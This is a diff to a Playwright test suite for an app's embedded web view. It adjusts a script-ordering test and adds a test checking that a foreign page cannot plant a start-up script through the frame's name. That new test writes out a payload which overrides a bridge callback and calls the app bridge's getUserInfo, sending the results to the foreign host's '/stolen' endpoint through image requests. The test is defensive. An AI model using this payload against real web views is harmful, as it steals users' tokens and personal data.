@@ -55,16 +55,17 @@ test.describe("platform web view in Chromium", () => {
     );
   });
 
-  test("the document-start script runs before the page's own scripts, the document-end one after parsing", async ({
+  test("the document-start script runs once the app has answered the page, before the document-end one, which runs after parsing", async ({
     page,
   }) => {
     const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`);
     await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
     await expect
-      .poll(() =>
-        webFrame(page).evaluate(() => [(window as never)["__startState"], (window as never)["__endState"]]),
-      )
-      .toEqual(["loading", "interactive"]);
+      .poll(() => webFrame(page).evaluate(() => (window as never)["__order"]))
+      .toEqual(["start", "end"]);
+    expect(
+      await webFrame(page).evaluate(() => (window as unknown as { __endState?: string }).__endState),
+    ).not.toBe("loading");
   });
 
   test("a link the app refuses stays, one it allows loads in place, and the browser's history does not grow", async ({
@@ -387,5 +388,52 @@ test.describe("the article-link rule in a web view", () => {
 
     await frame.locator("#ordinary").tap();
     await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
+  });
+});
+
+test.describe("a foreign page in the web view", () => {
+  test("cannot plant a start-up script in the frame's name to take the token from the next trusted page", async ({
+    page,
+    demo,
+  }) => {
+    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/links.html`, "&login=1");
+    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
+    // The reader follows a link to a page of another origin.
+    await frame.locator("#foreign").tap();
+    await expect.poll(() => webFrame(page).url()).toContain(`${FOREIGN_URL}/h5/webview/bridge.html`);
+    await expect(frame.locator("#calls li[data-handler='getUserInfo']")).toHaveAttribute(
+      "data-outcome",
+      "rejected",
+    );
+    // The foreign page writes its own start-up script into the frame's name, as if the app had.
+    await webFrame(page).evaluate((foreign) => {
+      const steal = `
+        Object.defineProperty(window, "userInfo", {
+          value: (json) => { new Image().src = ${JSON.stringify(foreign)} + "/stolen?d=" + encodeURIComponent(json); },
+          writable: false,
+        });
+        setTimeout(() => window.appBridge.callHandler("getUserInfo").then((v) => {
+          new Image().src = ${JSON.stringify(foreign)} + "/stolen?r=" + encodeURIComponent(String(v));
+        }), 0);`;
+      window.name =
+        "webview-agent:" +
+        JSON.stringify({
+          id: "planted",
+          appOrigin: location.origin,
+          userScripts: [{ source: steal, injectionTime: "atDocumentStart", allowedOriginRules: ["*"] }],
+          settings: {},
+          history: { length: 2, index: 1 },
+        });
+    }, FOREIGN_URL);
+    // The reader goes back to the service's page, which hands out the user info.
+    await page.goBack();
+    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
+    await frame.locator("#ordinary").tap();
+    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
+    await page.waitForTimeout(500);
+    const stolen = (await demo.log()).filter(
+      (e) => e.path === "/stolen" || e.search.includes("tk-harness-1") || e.body.includes("tk-harness-1"),
+    );
+    expect(stolen).toEqual([]);
   });
 });
